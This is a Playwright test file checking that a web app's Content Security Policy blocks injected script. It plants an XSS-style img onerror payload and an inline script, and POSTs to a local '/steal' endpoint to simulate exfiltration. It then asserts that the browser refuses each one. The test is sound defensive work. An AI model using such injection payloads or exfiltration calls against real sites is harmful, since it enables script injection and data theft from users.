import { expect, openApp, test } from './fixtures';

test('a script slipped into the page cannot run, and nothing but the configured addresses can be reached', async ({
  page,
  consoleErrors,
}) => {
  await openApp(page);
  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
    const ran = window as unknown as { inlineRan?: boolean; handlerRan?: boolean };
    // As a note or a name would arrive if it were ever written into the page as markup.
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="data:," onerror="window.handlerRan = true">';
    document.body.append(holder);
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.body.append(script);
    // A port on this machine that no setting names.
    const sent = await fetch('http://127.0.0.1:9/steal', { method: 'POST', body: 'notes' }).then(
      () => 'sent',
      () => 'refused',
    );
    // Refusals are reported as events after the fact: wait for the three kinds this test causes, a bounded while.
    await new Promise<void>((resolve) => {
      let frames = 0;
      const look = () => (new Set(violations).size >= 3 || ++frames > 600 ? resolve() : requestAnimationFrame(look));
      look();
    });
    holder.remove();
    script.remove();
    return { inline: ran.inlineRan ?? false, handler: ran.handlerRan ?? false, sent, violations };
  });
  expect(outcome.inline).toBe(false);
  expect(outcome.handler).toBe(false);
  expect(outcome.sent).toBe('refused');
  expect(new Set(outcome.violations)).toEqual(new Set(['script-src-elem', 'script-src-attr', 'connect-src']));
  // The browser reports each refusal on the console; these three are the ones this test caused.
  expect(consoleErrors.splice(0).every((line) => /Content Security Policy|Failed to fetch/.test(line))).toBe(true);
});
